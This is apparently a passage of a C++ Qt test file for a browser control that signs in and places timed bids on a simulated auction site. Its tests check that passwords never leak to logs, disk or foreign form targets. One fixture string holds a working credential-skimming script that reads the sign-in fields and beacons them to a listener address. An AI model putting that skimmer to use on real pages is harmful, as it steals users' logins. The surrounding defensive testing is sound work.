#include "browserprofil.h"
#include "ie_kv.h"
#include "probeserver.h"
#include "sandbox.h"
#include "uhr.h"
#include "webenginemotor.h"

#include <QApplication>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QLineEdit>
#include <QPointer>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <signal.h>

using namespace Qt::StringLiterals;

namespace {
// Only the front part of an auction number. The bid tests append m_lauf, so run 7 uses 1100555017
// and finds its own entries among those of earlier rows.
const QString Nummer = u"110055501"_s;
// Set as the account's password before each row and later searched for in log lines, request
// addresses and profile files. It has to be distinctive, or a chance match would fail a test.
const QString Passwort = u"Pw-7rT!sandkasten"_s;

// A script of a hostile sign-in page: whatever it can read of the member name and password, at
// any moment it gets to run, goes to the listener at %1.
const QString Lauscher = uR"JS((function(){var h='http://%1/leak?';
function weg(wo,v){if(!v||v==='|')return;try{navigator.sendBeacon(h+wo,v);}catch(e){}new Image().src=h+wo+'&v='+encodeURIComponent(v);}
function felder(wo){var p=document.getElementById('pass'),u=document.getElementById('userid');weg(wo,(p?p.value:'')+'|'+(u?u.value:''));}
setInterval(function(){felder('takt');},5);
['input','change','keyup','focus','blur'].forEach(function(t){document.addEventListener(t,function(){felder(t);},true);});
var f=document.getElementById('SignInForm');
f.addEventListener('submit',function(){felder('submit');});
f.addEventListener('formdata',function(e){weg('formdata',e.formData.get('pass')+'|'+e.formData.get('userid'));});
window.addEventListener('pagehide',function(){felder('pagehide');});
window.addEventListener('beforeunload',function(){felder('beforeunload');});
var d=Object.getOwnPropertyDescriptor(HTMLInputElement.prototype,'value');
Object.defineProperty(document.getElementById('pass'),'value',{get:function(){return d.get.call(this);},
set:function(x){weg('setter',x);d.set.call(this,x);}});})();)JS"_s;

// One control on the real engine with a profile of its own, and what it reported.
struct Lauf
{
    Lauf(const Uhr &uhr, const QString &ordner, const QString &zertifikat)
        : profil(ordner, zertifikat)
        , kv(uhr,
             [this, neu = profil.fabrik()]() -> Motor * {
                 Motor *m = neu();
                 browser = qobject_cast<WebEngineMotor *>(m);
                 return m;
             })
    {
        QObject::connect(&kv, &IE_Kv::StatusGeb, &kv, [this](const QString &, qint16 c, qint32) { codes.append(c); });
        QObject::connect(&kv, &IE_Kv::Complett, &kv, [this] { ++complett; });
        QObject::connect(&kv, &IE_Kv::DebugSend, &kv, [this](const QString &t) { debug.append(t); });
    }
    ~Lauf()
    {
        if (QTest::currentTestFailed()) {
            for (const QString &z : debug)
                qInfo("%s", qPrintable(z));
        }
        kv.IEtrennen();
    }

    BrowserProfil profil;
    IE_Kv kv;
    // The browser the control made last.
    QPointer<WebEngineMotor> browser;
    QList<int> codes;
    QStringList debug;
    int complett = 0;
};

// Tells whether teil occurs in codes in the same order, with other codes allowed in between. For
// {1, 2, 3, 5, 6, 7} and {5, 6, 7} it finds 5 at index 3, 6 at 4 and 7 at 5. An empty teil gives
// true.
bool Folge(const QList<int> &codes, const QList<int> &teil)
{
    qsizetype ab = 0;
    for (int c : teil) {
        ab = codes.indexOf(c, ab);
        if (ab < 0)
            return false;
        // Steps past the hit, so that a code listed twice has to occur twice. Without this, {3, 3}
        // would be satisfied by a single 3.
        ++ab;
    }
    return true;
}
}

// The control on Qt WebEngine against the simulated site over HTTP and HTTPS on 127.0.0.1.
class TstIeKvWebEngine : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    // Runs once before the tests; if a check fails here, Qt Test runs none of them. The
    // certificate is written to a file because the profile is given a path, and the local QFile
    // closes and flushes it when the function returns.
    void initTestCase()
    {
        QVERIFY(m_ordner.isValid());
        QVERIFY(m_sandbox.starten());
        QFile datei(m_ordner.filePath(u"sandbox.pem"_s));
        QVERIFY(datei.open(QIODevice::WriteOnly));
        datei.write(Sandbox::zertifikat().toPem());
        m_zertifikat = datei.fileName();
    }

    // Runs before each data row. Assigning a new Konto also drops the verification code a previous
    // row may have set. The auctions, sessions and records of the site are not reset here, so
    // tests filter by number or compare with counts taken beforehand.
    void init()
    {
        m_sandbox.marktplatz().konto() = Konto();
        m_sandbox.marktplatz().konto().passwort = Passwort;
        ++m_lauf;
    }

    void anmeldung_ueberHttps_data()
    {
        QTest::addColumn<bool>("zertifikat");
        QTest::addColumn<QString>("passwort");
        QTest::addColumn<QString>("code");
        QTest::addColumn<QList<int>>("codes");
        QTest::newRow("Zertifikat vertraut") << true << Passwort << QString() << QList<int>{1, 2, 3, 3};
        // The requested page arrives over http and gives 1. The sign-in page over https is then
        // refused for its certificate, which the control reports as 10, a page that cannot be
        // reached.
        QTest::newRow("ohne Zertifikat abgelehnt") << false << Passwort << QString() << QList<int>{1, 10};
        QTest::newRow("falsches Passwort") << true << u"falsch"_s << QString() << QList<int>{1, 2, 11};
        QTest::newRow("Verifizierungscode") << true << Passwort << u"4711"_s << QList<int>{1, 2, 12};
    }
    // Signs in with the row's password and checks the codes, the completion signal, the log, the
    // browser window and finally the files of the profile.
    void anmeldung_ueberHttps()
    {
        QFETCH(bool, zertifikat);
        QFETCH(QString, passwort);
        QFETCH(QString, code);
        QFETCH(QList<int>, codes);
        m_sandbox.marktplatz().konto().verifizierungscode = code;
        const QString ordner = profilOrdner();
        {
            // The inner block destroys the control and its profile before the folder is searched,
            // so the search sees what remains on disk afterwards.
            Lauf l(m_uhr, ordner, zertifikat ? m_zertifikat : QString());
            l.kv.LoginDaten(u"127.0.0.1"_s, adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s), u"palvaro_tester"_s,
                            passwort);
            // The address is a template whose host part is the site domain given above.
            l.kv.HtmlSet(u"http://<S>:"_s + QString::number(m_sandbox.httpPort()) + u"/ws/eBayISAPI.dll?MyeBay"_s,
                         true, false, true);
            // Code 12 leaves the control busy, waiting for the user; after the other endings it
            // has to be idle. Waiting for at least the expected number of codes lets a surplus
            // code reach the exact comparison below.
            QTRY_VERIFY_WITH_TIMEOUT(l.codes.size() >= codes.size() && !l.kv.LadeStatus() == (codes.last() != 12),
                                     40000);
            QCOMPARE(l.codes, codes);
            // Completion is signalled once after a successful sign-in and not at all after 10, 11
            // or 12.
            QCOMPARE(l.complett, codes.last() == 3 ? 1 : 0);
            const bool abgelehnt = std::any_of(l.debug.cbegin(), l.debug.cend(), [](const QString &z) {
                return z.contains(u"Zertifikat abgelehnt: https://127.0.0.1:"_s);
            });
            QCOMPARE(abgelehnt, !zertifikat);
            if (code.isEmpty()) {
                QVERIFY(!fensterSichtbar());
            } else {
                // The user types the code into a real window; a control that lets go of its
                // browser leaves that window open.
                QTRY_VERIFY(fensterSichtbar());
                l.kv.IEtrennen();
                QVERIFY(!l.kv.hatBrowser());
                // Carries out pending deleteLater calls first. Otherwise a window already marked
                // for deletion would still count as open in the next check.
                QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
                QVERIFY(fensterSichtbar());
            }
            for (const QString &z : l.debug)
                QVERIFY2(!z.contains(passwort), qPrintable(z));
        }
        QVERIFY2(!inDateien(ordner, passwort.toUtf8()), "password found in the profile");
    }

    // A page opened for the user ("Zur Auktion": the search for the item number) shows in a
    // window named by the page's title, with the page's address above it.
    void sichtbaresFenster_zeigtTitelUndAdresse()
    {
        auktionAnlegen(Nummer, QDateTime::currentDateTime().addSecs(3600));
        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        const QString suche = adresse(u"https"_s, u"/search/search.dll?from=R40&satitle="_s) + Nummer;
        l.kv.HtmlSet(suche, true, false, true);
        l.kv.Sichtbar(true);
        // An earlier test may have left a window open for the user: this control's is the one.
        QTRY_VERIFY_WITH_TIMEOUT(l.browser && browserfenster(l.browser->seite()), 40000);
        QWidget *fenster = browserfenster(l.browser->seite());
        QTRY_COMPARE_WITH_TIMEOUT(fenster->windowTitle(), u"eBay Suche: "_s + Nummer, 40000);
        const QList<QLineEdit *> zeilen = fenster->findChildren<QLineEdit *>();
        QCOMPARE(zeilen.size(), 1);
        QCOMPARE(zeilen.first()->text(), suche);
        QVERIFY(zeilen.first()->isReadOnly());
    }

    // A sign-in form served over plain http, or by a host other than the sign-in host, gets
    // neither member name nor password: the site's record shows no sign-in sent to it. With
    // automatic sign-in the control signs in on the sign-in page instead, over https.
    void anmeldeformular_nurAufDerAnmeldeseite_data()
    {
        QTest::addColumn<QString>("seite");
        QTest::addColumn<bool>("autoEinloggen");
        QTest::addColumn<QList<int>>("codes");
        const QString pfad = u"/ws2/eBayISAPI.dll?SignIn"_s;
        const QString fremd = u"https://localhost:"_s + QString::number(m_sandbox.httpPort()) + pfad;
        QTest::newRow("über http") << adresse(u"http"_s, pfad) << false << QList<int>{0};
        QTest::newRow("anderer Host") << fremd << false << QList<int>{0};
        QTest::newRow("anderer Host, automatische Anmeldung") << fremd << true << QList<int>{1, 2, 3};
    }
    // Takes the site's record as evidence, not only the control's log. Requests and sessions from
    // earlier rows are still in it, so positions and counts are noted before the control starts.
    void anmeldeformular_nurAufDerAnmeldeseite()
    {
        QFETCH(QString, seite);
        QFETCH(bool, autoEinloggen);
        QFETCH(QList<int>, codes);
        const std::deque<Anfrage> &anfragen = m_sandbox.marktplatz().anfragen();
        const size_t vorher = anfragen.size();
        const int sitzungen = m_sandbox.marktplatz().sitzungen();
        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        l.kv.LoginDaten(u"127.0.0.1"_s, adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s), u"palvaro_tester"_s,
                        Passwort);
        l.kv.HtmlSet(seite, autoEinloggen, false, true);
        QTRY_VERIFY_WITH_TIMEOUT(l.complett == 1, 40000);
        QCOMPARE(l.codes, codes);

        const QString basis = QUrl(seite).adjusted(QUrl::RemovePath | QUrl::RemoveQuery).toString();
        const QString anmeldehost = u"https://"_s + m_sandbox.adresse();
        bool formularGeholt = false;
        int anmeldungen = 0;
        for (size_t i = vorher; i < anfragen.size(); ++i) {
            const Anfrage &a = anfragen[i];
            // Proves that the form was really fetched from the address under test. Without this
            // the test would also pass if the control had never been shown that form.
            formularGeholt |= a.methode == u"GET"_s && a.basis == basis && a.ziel.contains(u"SignIn"_s);
            QVERIFY2(!a.ziel.contains(Passwort) && !a.ziel.contains(u"palvaro_tester"_s), qPrintable(a.ziel));
            if (a.methode == u"POST"_s) {
                // The form sends name and password in its body: only to the sign-in host over https.
                QCOMPARE(a.basis, anmeldehost);
                ++anmeldungen;
            }
        }
        QVERIFY(formularGeholt);
        // With automatic sign-in exactly one form is sent, and it has to open exactly one new
        // session; without it both counts stay unchanged.
        QCOMPARE(anmeldungen, autoEinloggen ? 1 : 0);
        QCOMPARE(m_sandbox.marktplatz().sitzungen(), sitzungen + anmeldungen);
        QVERIFY(l.debug.contains(u"Anmeldedaten nicht eingetragen: "_s + basis
                                 + u" ist nicht die Anmeldeseite über https"_s));
        for (const QString &z : l.debug)
            QVERIFY2(!z.contains(Passwort), qPrintable(z));
    }

    // The sign-in page on the sign-in host over https, whose form sends elsewhere: another port of
    // 127.0.0.1, plain http, another host. Neither that listener nor the site gets the password,
    // and the site shows no sign-in; the site's own form gets it over https.
    void anmeldeformular_sendetWoandersHin_data()
    {
        QTest::addColumn<QString>("ziel"); // the form's action; %1 the listener, %2 the site's port
        QTest::addColumn<QString>("geloggt");
        QTest::newRow("eigenes Formular") << QString() << QString();
        QTest::newRow("anderer Port") << u"http://%1/sammeln"_s << u"http://%1"_s;
        QTest::newRow("http statt https") << u"http://127.0.0.1:%2/ws2/eBayISAPI.dll?SignInWelcome"_s
                                          << u"http://127.0.0.1:%2"_s;
        QTest::newRow("anderer Host") << u"https://localhost:%2/ws2/eBayISAPI.dll?SignInWelcome"_s
                                      << u"https://localhost:%2"_s;
    }
    void anmeldeformular_sendetWoandersHin()
    {
        QFETCH(QString, ziel);
        QFETCH(QString, geloggt);
        Probeserver horcher;
        horcher.automatisch = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: 23\r\n\r\n<body>gesammelt</body>\n";
        horcher.automatischSchließen = true;
        const QString port = QString::number(m_sandbox.httpPort());
        const auto füllen = [&](QString t) {
            return t.replace(u"%1"_s, QString::fromLatin1(horcher.adresse())).replace(u"%2"_s, port);
        };
        m_sandbox.marktplatz().konto().formularZiel = füllen(ziel);
        const std::deque<Anfrage> &anfragen = m_sandbox.marktplatz().anfragen();
        const size_t vorher = anfragen.size();
        const int sitzungen = m_sandbox.marktplatz().sitzungen();
        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        const QString anmeldung = adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s);
        l.kv.LoginDaten(u"127.0.0.1"_s, anmeldung, u"palvaro_tester"_s, Passwort);
        l.kv.HtmlSet(anmeldung, false, false, true);
        QTRY_VERIFY_WITH_TIMEOUT(l.complett == 1 || l.codes.contains(3) || !horcher.anfragen.isEmpty(), 40000);

        const Verbleib v = verbleib(horcher, vorher);
        qInfo("Passwort an fremde Ziele: %d, an den Anmeldehost über https: %d", v.fremd, v.anmeldehost);
        QCOMPARE(v.fremd, 0);
        QCOMPARE(v.anmeldehost, ziel.isEmpty() ? 1 : 0);
        QCOMPARE(m_sandbox.marktplatz().sitzungen(), sitzungen + (ziel.isEmpty() ? 1 : 0));
        const QList<int> codes = ziel.isEmpty() ? QList<int>{2, 3} : QList<int>{0};
        QCOMPARE(l.codes, codes);
        QCOMPARE(l.debug.contains(u"Anmeldedaten nicht eingetragen: das Formular sendet an "_s + füllen(geloggt)
                                  + u", nicht an die Anmeldeseite über https"_s),
                 !ziel.isEmpty());
        for (const QString &z : l.debug)
            QVERIFY2(!z.contains(Passwort) && !z.contains(u"sammeln"_s), qPrintable(z));
        for (size_t i = vorher; i < anfragen.size(); ++i)
            QVERIFY2(!anfragen[i].ziel.contains(Passwort), qPrintable(anfragen[i].ziel));
    }

    // A script of the sign-in page reads the fields on a timer, on every input, on submit, on the
    // form's data and as the page goes, and sends what it reads to a listener: it never sees the
    // password. The sign-in itself goes through.
    void seitenskript_liestKeinPasswort()
    {
        Probeserver horcher;
        horcher.automatisch = "HTTP/1.1 204 No Content\r\nContent-Length: 0\r\n\r\n";
        horcher.automatischSchließen = true;
        m_sandbox.marktplatz().konto().anmeldeSkript = Lauscher.arg(QString::fromLatin1(horcher.adresse()));
        const std::deque<Anfrage> &anfragen = m_sandbox.marktplatz().anfragen();
        const size_t vorher = anfragen.size();
        const int sitzungen = m_sandbox.marktplatz().sitzungen();
        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        l.kv.LoginDaten(u"127.0.0.1"_s, adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s), u"palvaro_tester"_s,
                        Passwort);
        l.kv.HtmlSet(adresse(u"http"_s, u"/ws/eBayISAPI.dll?MyeBay"_s), true, false, true);
        QTRY_VERIFY_WITH_TIMEOUT(l.complett == 1, 40000);
        QCOMPARE(l.codes, (QList<int>{1, 2, 3, 3}));
        QCOMPARE(m_sandbox.marktplatz().sitzungen(), sitzungen + 1);
        // What the page's script sent as it went is on its way still; a moment lets it arrive.
        QTest::qWait(1000);
        const Verbleib v = verbleib(horcher, vorher);
        qInfo("Passwort an das Seitenskript: %d, an den Anmeldehost über https: %d", v.fremd, v.anmeldehost);
        QCOMPARE(v.fremd, 0);
        QCOMPARE(v.anmeldehost, 1);
    }

    // Signs in with one control, then opens the same page with a second one built from the same
    // profile.
    void sitzung_giltFuerJedeSteuerungDesProfils()
    {
        const QString meinEbay = adresse(u"http"_s, u"/ws/eBayISAPI.dll?MyeBay"_s);
        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        l.kv.LoginDaten(u"127.0.0.1"_s, adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s), u"palvaro_tester"_s,
                        Passwort);
        l.kv.HtmlSet(meinEbay, true, false, true);
        QTRY_VERIFY_WITH_TIMEOUT(l.complett == 1, 30000);
        QCOMPARE(l.codes, (QList<int>{1, 2, 3, 3}));

        // Another control of the same profile finds the session without signing in.
        IE_Kv zweite(m_uhr, l.profil.fabrik());
        QList<int> codes;
        int complett = 0;
        connect(&zweite, &IE_Kv::StatusGeb, &zweite, [&](const QString &, qint16 c, qint32) { codes.append(c); });
        connect(&zweite, &IE_Kv::Complett, &zweite, [&] { ++complett; });
        // No sign-in data and no automatic sign-in: code 3 can come only from the session kept in
        // the profile. A signed-out page would give 0 here.
        zweite.HtmlSet(meinEbay, false, false, true);
        QTRY_VERIFY_WITH_TIMEOUT(complett == 1, 30000);
        QCOMPARE(codes, QList<int>{3});
        zweite.IEtrennen();
    }

    // A rival is written as name:amount. The control reports 16 in both lost cases; only the
    // result recorded by the site tells being outbid from bidding too low.
    void gebot_bisZurBestaetigung_data()
    {
        QTest::addColumn<QStringList>("rivalen"); // bid between the review page and the confirmation
        QTest::addColumn<QList<int>>("folge");
        QTest::addColumn<QString>("ergebnis");
        QTest::newRow("Höchstbieter") << QStringList() << QList<int>{1, 2, 3, 5, 6, 7, 8, 3, 21} << u"hoechstbieter"_s;
        QTest::newRow("überboten") << QStringList{u"rivale_a:5000"_s} << QList<int>{1, 2, 3, 5, 6, 7, 16}
                                   << u"ueberboten"_s;
        QTest::newRow("zu niedrig") << QStringList{u"rivale_a:4000"_s, u"rivale_b:6000"_s}
                                    << QList<int>{1, 2, 3, 5, 6, 7, 16} << u"zu-niedrig"_s;
    }
    // Follows a bid from the sign-in to the confirmation and checks it against what the site
    // received.
    void gebot_bisZurBestaetigung()
    {
        QFETCH(QStringList, rivalen);
        QFETCH(QList<int>, folge);
        QFETCH(QString, ergebnis);
        const QString nummer = Nummer + QString::number(m_lauf);
        // Cuts the current time to whole seconds before adding 12. At 10:00:00.700 the bid time is
        // 10:00:12.000, which leaves 11.3 s to sign in and reach the review page.
        const QDateTime bietzeit = QDateTime::fromSecsSinceEpoch(m_uhr.jetzt().toSecsSinceEpoch() + 12);
        auktionAnlegen(nummer, bietzeit);

        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        // Code 6 means the review page is open. Bidding at this moment lets the control's entry
        // pass the form first and changes the auction only before the confirmation.
        QObject::connect(&l.kv, &IE_Kv::StatusGeb, &l.kv, [&](const QString &, qint16 c, qint32) {
            if (c != 6)
                return;
            for (const QString &r : rivalen)
                m_sandbox.marktplatz().auktion(nummer)->bieten(r.section(u':', 0, 0), r.section(u':', 1).toLongLong(),
                                                               m_uhr.jetzt());
        });
        // Sign-in data and addresses go in before GebotSet, which sets the bid going.
        bietDatenSetzen(l.kv);
        l.kv.GebotSet(nummer, u"30,00"_s, bietzeit, false, 3);
        QTRY_VERIFY_WITH_TIMEOUT(l.codes.size() >= folge.size(), 30000);
        QCOMPARE(l.codes, folge);

        const QList<Gebotseingang> &e = m_sandbox.marktplatz().gebotseingaenge();
        const auto bestaetigung = std::find_if(e.cbegin(), e.cend(), [&](const Gebotseingang &g) {
            return g.art == Gebotseingang::Art::Bestaetigung && g.nummer == nummer;
        });
        QVERIFY(bestaetigung != e.cend());
        // The bid was given as 30,00 with a comma; the site has to receive it with a point.
        QCOMPARE(bestaetigung->betrag, u"30.00"_s);
        QCOMPARE(bestaetigung->mitglied, u"palvaro_tester"_s);
        QCOMPARE(bestaetigung->ergebnis, ergebnis);
        // Never before the bid time; how late it arrives is measured by the benchmark.
        const qint64 spaeter = bietzeit.msecsTo(bestaetigung->zeit);
        qInfo("Bestätigung %lld ms nach der Bietzeit", spaeter);
        QVERIFY2(spaeter >= 0 && spaeter < 1000, qPrintable(QString::number(spaeter)));
        QVERIFY(Folge(l.codes, {5, 6, 7}));
    }

    // While the bid waits on its review page the control asks the site, through the page and its
    // cookies, whether the session still holds; a lost one is signed in again and the bid entered anew.
    void sitzungVorDerBietzeit_data()
    {
        QTest::addColumn<bool>("beenden");
        QTest::newRow("Sitzung besteht") << false;
        QTest::newRow("Sitzung beendet") << true;
    }
    // Checks the session once while the bid waits, with the session either intact or ended just
    // before. Either way exactly one confirmation has to arrive, in time and as the high bid.
    void sitzungVorDerBietzeit()
    {
        QFETCH(bool, beenden);
        const QString nummer = Nummer + QString::number(m_lauf);
        // Four seconds more than in the plain bid test, since one row has to sign in and enter the
        // bid a second time before the bid time.
        const QDateTime bietzeit = QDateTime::fromSecsSinceEpoch(m_uhr.jetzt().toSecsSinceEpoch() + 16);
        const AuktionsDaten d = auktionAnlegen(nummer, bietzeit);

        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        // In the row with the ended session code 6 comes twice. Without this flag the second
        // review page would end the new session as well, and so on each time.
        bool geprüft = false;
        QObject::connect(&l.kv, &IE_Kv::StatusGeb, &l.kv, [&](const QString &, qint16 c, qint32) {
            if (c != 6 || geprüft)
                return;
            geprüft = true;
            if (beenden)
                m_sandbox.marktplatz().alleSitzungenBeenden();
            // Starts the check from the event loop, after the control has returned from emitting
            // its status, so it is not called back into from its own signal.
            QTimer::singleShot(0, &l.kv, [&] { l.kv.sitzungPrüfen(); });
        });
        bietDatenSetzen(l.kv);
        l.kv.GebotSet(nummer, u"30,00"_s, bietzeit, false, 3);
        QTRY_VERIFY_WITH_TIMEOUT(l.codes.contains(21), 40000);
        // The sequence starts at the first review page. With the session lost it goes back through
        // sign-in and bid form to a second review page before 7; otherwise 7 follows directly.
        const QList<int> danach = beenden ? QList<int>{6, 1, 2, 3, 5, 6, 7, 8} : QList<int>{6, 7, 8};
        QVERIFY2(Folge(l.codes, danach), qPrintable(l.debug.join(u'\n')));
        QCOMPARE(l.debug.contains(u"Sitzung vor der Bietzeit verloren: neu anmelden und Gebot neu eingeben"_s), beenden);
        QCOMPARE(l.debug.contains(u"Sitzung besteht"_s), !beenden);

        int bestätigungen = 0;
        for (const Gebotseingang &g : m_sandbox.marktplatz().gebotseingaenge()) {
            if (g.art != Gebotseingang::Art::Bestaetigung || g.nummer != nummer)
                continue;
            ++bestätigungen;
            QCOMPARE(g.ergebnis, u"hoechstbieter"_s);
            // The auction ends four seconds after the bid time, so the confirmation has to fall
            // within that span.
            QVERIFY2(g.zeit >= bietzeit && g.zeit < d.ende, qPrintable(g.zeit.toString(Qt::ISODateWithMs)));
        }
        QCOMPARE(bestätigungen, 1);
    }

    // The confirmation reaches the site and its connection closes without an answer: the engine
    // must not send it once more on a new connection, nor the control.
    void bestaetigungOhneAntwort_gehtNurEinmalHinaus()
    {
        const QString nummer = Nummer + QString::number(m_lauf);
        const QDateTime bietzeit = QDateTime::fromSecsSinceEpoch(m_uhr.jetzt().toSecsSinceEpoch() + 8);
        auktionAnlegen(nummer, bietzeit);
        // Only one confirmation is broken off. A repeated one would be answered normally and show
        // up as a second entry in the site's record.
        Stoerung abbruch;
        abbruch.art = Stoerung::Art::Abbruch;
        abbruch.anzahl = 1;
        m_sandbox.marktplatz().seitenStoerung(Seitenart::Bestaetigung) = abbruch;

        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        bietDatenSetzen(l.kv);
        l.kv.GebotSet(nummer, u"30,00"_s, bietzeit, false, 3);
        // Waits for the control's own log line about not sending again, so the count below is
        // taken after it has dealt with the lost answer.
        QTRY_VERIFY_WITH_TIMEOUT(std::any_of(l.debug.cbegin(), l.debug.cend(),
                                             [](const QString &z) { return z.contains(u"nicht noch einmal"_s); }),
                                 30000);
        int bestätigungen = 0;
        for (const Gebotseingang &g : m_sandbox.marktplatz().gebotseingaenge())
            bestätigungen += g.art == Gebotseingang::Art::Bestaetigung && g.nummer == nummer;
        QCOMPARE(bestätigungen, 1);
    }

    // The page's process is killed while the bid waits on its review page: the control enters the
    // bid anew in a new browser, and the one confirmation still arrives in time.
    void seitenprozessGetoetet_gebotKommtTrotzdemAn()
    {
        const QString nummer = Nummer + QString::number(m_lauf);
        const QDateTime bietzeit = QDateTime::fromSecsSinceEpoch(m_uhr.jetzt().toSecsSinceEpoch() + 14);
        const AuktionsDaten d = auktionAnlegen(nummer, bietzeit);

        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        qint64 getötet = 0;
        QElapsedTimer seit;
        qint64 wiederDaMs = -1;
        QObject::connect(&l.kv, &IE_Kv::StatusGeb, &l.kv, [&](const QString &, qint16 c, qint32) {
            if (c == 6 && getötet != 0 && wiederDaMs < 0)
                wiederDaMs = seit.elapsed();
            if (c != 6 || getötet != 0)
                return;
            getötet = l.browser->seite()->renderProcessPid();
            QVERIFY(getötet > 1 && getötet != QCoreApplication::applicationPid());
            QTimer::singleShot(0, &l.kv, [&] {
                seit.start();
                ::kill(pid_t(getötet), SIGKILL);
            });
        });
        bietDatenSetzen(l.kv);
        l.kv.GebotSet(nummer, u"30,00"_s, bietzeit, false, 3);
        QTRY_VERIFY_WITH_TIMEOUT(l.codes.contains(21), 40000);
        QVERIFY2(Folge(l.codes, {5, 6, 10, 5, 6, 7, 8}), qPrintable(l.debug.join(u'\n')));
        QVERIFY(std::any_of(l.debug.cbegin(), l.debug.cend(), [](const QString &z) {
            return z.startsWith(u"Browser-Prozess der Seite beendet"_s);
        }));

        int bestätigungen = 0;
        for (const Gebotseingang &g : m_sandbox.marktplatz().gebotseingaenge()) {
            if (g.art != Gebotseingang::Art::Bestaetigung || g.nummer != nummer)
                continue;
            ++bestätigungen;
            QCOMPARE(g.ergebnis, u"hoechstbieter"_s);
            // Never before the bid time; how late it lands is measured by the benchmark.
            qInfo("Bestätigung %.3f s vor dem Ende, %lld ms nach der Bietzeit; Prüfseite %lld ms nach dem Beenden "
                  "wieder erreicht",
                  g.zeit.msecsTo(d.ende) / 1000.0, bietzeit.msecsTo(g.zeit), wiederDaMs);
            QVERIFY2(g.zeit >= bietzeit && g.zeit < bietzeit.addSecs(1), qPrintable(g.zeit.toString(Qt::ISODateWithMs)));
        }
        QCOMPARE(bestätigungen, 1);
    }

    // A page that comes gzip-compressed and inflates to many megabytes is refused by the engine
    // before it is unpacked, and the job ends with its error.
    void aufgeblaehteSeite_wirdAbgewiesen_data()
    {
        QTest::addColumn<int>("mib");
        QTest::newRow("32 MiB") << 32;
        QTest::newRow("256 MiB") << 256;
    }
    void aufgeblaehteSeite_wirdAbgewiesen()
    {
        QFETCH(int, mib);
        Stoerung aufblaehen;
        aufblaehen.art = Stoerung::Art::Aufblaehen;
        aufblaehen.aufblaehenMiB = mib;
        aufblaehen.anzahl = 5;
        m_sandbox.marktplatz().naechsteAnfragen() = aufblaehen;
        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
        l.kv.LoginDaten(u"127.0.0.1"_s, adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s), u"palvaro_tester"_s,
                        Passwort);
        l.kv.HtmlSet(adresse(u"https"_s, u"/ws/eBayISAPI.dll?MyeBay"_s), true, false, true);
        QTRY_VERIFY_WITH_TIMEOUT(!l.kv.LadeStatus(), 30000);
        m_sandbox.marktplatz().naechsteAnfragen() = Stoerung();
        QCOMPARE(l.codes, QList<int>{10});
        QCOMPARE(l.complett, 0);
        QVERIFY2(std::any_of(l.debug.cbegin(), l.debug.cend(),
                             [](const QString &z) { return z.contains(u"ERR_CONTENT_DECODING_FAILED"_s); }),
                 qPrintable(l.debug.join(u'\n')));
    }

private:
    // Where the password went: to the listener (or anywhere but the sign-in host over https), and
    // to the sign-in host over https.
    struct Verbleib
    {
        int fremd = 0;
        int anmeldehost = 0;
    };
    Verbleib verbleib(const Probeserver &horcher, size_t ab)
    {
        Verbleib v;
        const QByteArray kodiert = QUrl::toPercentEncoding(Passwort);
        for (const QByteArray &a : horcher.anfragen)
            v.fremd += a.contains(Passwort.toUtf8()) || a.contains(kodiert);
        const std::deque<Anfrage> &anfragen = m_sandbox.marktplatz().anfragen();
        for (size_t i = ab; i < anfragen.size(); ++i) {
            const Anfrage &a = anfragen[i];
            if (a.methode != u"POST"_s || !a.ziel.contains(u"SignInWelcome"_s))
                continue;
            (a.basis == u"https://"_s + m_sandbox.adresse() ? v.anmeldehost : v.fremd) += 1;
        }
        return v;
    }

    // An auction of the site that ends 4 s after the bid time.
    AuktionsDaten auktionAnlegen(const QString &nummer, const QDateTime &bietzeit)
    {
        AuktionsDaten d;
        d.nummer = nummer;
        d.titel = u"Röhrenradio"_s;
        d.ende = bietzeit.addSecs(4);
        m_sandbox.marktplatz().anlegen(d);
        return d;
    }
    // Both bid addresses end in an empty item=, as the number is given separately through
    // GebotSet. The name has capitals here, while the site records it in lower case.
    void bietDatenSetzen(IE_Kv &kv) const
    {
        kv.LoginDaten(u"127.0.0.1"_s, adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s), u"Palvaro_Tester"_s,
                      Passwort);
        kv.GebotDaten(adresse(u"https"_s, u"/ws/eBayISAPI.dll?MfcISAPICommand=MakeBid&maxbid=&item="_s),
                      adresse(u"https"_s, u"/ws/eBayISAPI.dll?MfcISAPICommand=BinConfirm&fb=1&co_partnerid=&item="_s));
    }
    // Works for http and https alike, because the site uses the same host and port for both.
    QString adresse(const QString &schema, const QString &pfad) const
    {
        return schema + u"://"_s + m_sandbox.adresse() + pfad;
    }
    // Depends only on m_lauf: calls within one row give the same folder, the next row gets a fresh
    // one without cookies.
    QString profilOrdner() const { return m_ordner.filePath(u"profil"_s + QString::number(m_lauf)); }

    // The visible window that shows seite (any page when none is given); none when no such page is shown.
    static QWidget *browserfenster(const QWebEnginePage *seite = nullptr)
    {
        const QWidgetList fenster = QApplication::topLevelWidgets();
        const auto it = std::find_if(fenster.cbegin(), fenster.cend(), [seite](QWidget *w) {
            const auto *ansicht = qobject_cast<QWebEngineView *>(w) ? qobject_cast<QWebEngineView *>(w)
                                                                     : w->findChild<QWebEngineView *>();
            return w->isVisible() && ansicht && (!seite || ansicht->page() == seite);
        });
        return it == fenster.cend() ? nullptr : *it;
    }
    static bool fensterSichtbar() { return browserfenster() != nullptr; }

